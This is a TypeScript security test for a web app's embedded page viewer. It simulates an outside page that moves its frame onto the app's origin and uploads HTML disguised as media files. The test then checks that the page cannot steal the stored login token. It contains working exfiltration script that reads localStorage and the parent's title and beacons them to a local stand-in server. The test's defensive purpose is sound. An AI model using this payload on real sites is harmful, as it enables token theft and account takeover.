import { createServer, type Server } from 'node:http'
import { afterAll, afterEach, beforeAll, beforeEach, expect, test } from 'vitest'
import { baseUrl, signedInStorage, startRoad, type Road } from './support'

/*
 * A page shown in the web viewer that tries to become the app: once loaded it
 * moves its frame (and a window it opens) to addresses on the app's origin, the
 * app's index page and files it uploaded there, and whatever runs there reports
 * what it could read to the outside server. Nothing it reports may hold the
 * token or the app's document, and the app must not run inside the frame.
 */

interface Report {
  where: string
  token: string
  title: string
}

/** What any page of the attack reads and sends home: the stored token and the parent's title. */
const READ_AND_REPORT = (home: string) => `
  var r = { where: location.origin + location.pathname, token: 'ERR', title: 'ERR' };
  try { r.token = String(localStorage.getItem('QX-Token')) } catch (e) {}
  try { r.title = String(parent.document.title) } catch (e) {}
  new Image().src = '${home}/report?' + new URLSearchParams(r);`

let outside: Server
let home = ''
const reports: Report[] = []

beforeAll(async () => {
  outside = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://outside')
    if (url.pathname === '/report') {
      reports.push(Object.fromEntries(url.searchParams) as unknown as Report)
      res.end()
      return
    }
    // The attacker's page: reads, reports, pushes history, opens a window and moves its frame.
    res.setHeader('content-type', 'text/html;charset=UTF-8')
    res.end(`<!doctype html><title>outside</title><body>outside<script>
      ${READ_AND_REPORT(home)}
      var go = new URLSearchParams(location.search).get('go');
      history.pushState({}, '', location.href + '&pushed=1');
      setTimeout(function () {
        try { window.open(go, '_blank') } catch (e) {}
        location.href = go;
      }, 300);
    </script></body>`)
  })
  await new Promise<void>((r) => outside.listen(0, '127.0.0.1', r))
  const address = outside.address()
  home = `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}`
})
afterAll(() => new Promise<void>((r) => outside.close(() => r())))

let road: Road
beforeEach(async () => {
  road = await startRoad({ storage: { IsAgree: 'true' } })
  reports.length = 0
})
afterEach(async () => {
  await road.close()
})

/** Stores the attack's page on the app's origin as an upload declared `type`; null when refused. */
async function uploadPage(
  token: string,
  kind: 'uploadImg' | 'uploadVideo',
  type: string,
): Promise<string | null> {
  const form = new FormData()
  if (kind === 'uploadImg') form.append('fileFlag', 'userHidPic')
  const page = `<!doctype html><body>uploaded<script>${READ_AND_REPORT(home)}</script></body>`
  form.append('file', new Blob([page], { type }), 'evidence.html')
  const res = await fetch(`${baseUrl()}/user/fileUploadController/${kind}`, {
    method: 'POST',
    body: form,
    headers: { Authority: token },
  })
  const reply = JSON.parse(await res.text()) as { status: number; data: string }
  return reply.status === 200 ? reply.data : null
}

test('a framed outside page that moves to the app origin reads neither the token nor the app', async () => {
  const { page, context } = road
  const storage = await signedInStorage(road, '13800000001')
  const token = storage['QX-Token']
  await page.goto(`${baseUrl()}/`)
  await page.evaluate((entries) => {
    for (const [k, v] of Object.entries(entries)) localStorage.setItem(k, v)
  }, storage)
  const appTitle = await page.title()

  const targets = [
    `${baseUrl()}/?inviteCode=FRAMED`,
    await uploadPage(token, 'uploadVideo', 'video/mp4,text/html'),
    await uploadPage(token, 'uploadImg', 'image/png'),
  ].filter((t): t is string => t !== null)

  for (const [i, target] of targets.entries()) {
    const attack = `${home}/attack.html?go=${encodeURIComponent(target)}`
    await page.goto(`${baseUrl()}/?visit=${i}#/pages/url?${new URLSearchParams({ params: attack })}`)
    await expect.poll(() => page.locator('.kit-page:visible').getAttribute('data-route')).toBe('pages/url')
    // The attack ran in the viewer: its own report arrived; then it moved.
    await expect.poll(() => reports.filter((r) => r.where.endsWith('/attack.html')).length).toBe(i + 1)
    await page.waitForTimeout(1500)
  }

  for (const r of reports) {
    expect(r.token, `token read at ${r.where}`).not.toBe(token)
    expect(r.title, `the app's document read at ${r.where}`).not.toBe(appTitle)
  }
  // The app did not run inside the frame. (A window the frame opens is a window of its own, like a followed link.)
  for (const frame of page.frames().filter((f) => f !== page.mainFrame())) {
    const ranApp = await frame.evaluate(() => !!document.querySelector('.kit-page')).catch(() => false)
    expect(ranApp, `the app ran in a frame at ${frame.url()}`).toBe(false)
  }
  for (const other of context.pages().filter((p) => p !== page)) await other.close()
  expect(road.offMachine).toEqual([])
})
